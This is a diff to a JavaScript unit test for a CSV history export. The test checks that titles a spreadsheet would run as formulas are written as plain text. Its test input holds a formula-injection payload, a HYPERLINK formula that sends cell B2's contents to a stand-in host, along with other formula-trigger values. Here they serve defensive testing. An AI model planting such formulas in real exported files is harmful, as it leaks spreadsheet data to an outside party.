@@ -27,7 +27,13 @@ describe('history CSV', () => {
 
   it('writes a title or class name that a spreadsheet would run as a formula as plain text', () => {
     const csv = toolkitHistoryCsv(
-      [entry({ kind: 'activity-started', title: '=HYPERLINK("http://x.example/?d="&B2,"Open")', detail: '@x' })],
+      [
+        entry({
+          kind: 'activity-started',
+          title: '=HYPERLINK("http://x.example/?d="&B2,"Open")',
+          detail: '@x',
+        }),
+      ],
       '=2*21',
     );
     expect(csv.split('\r\n')[1]).toBe(
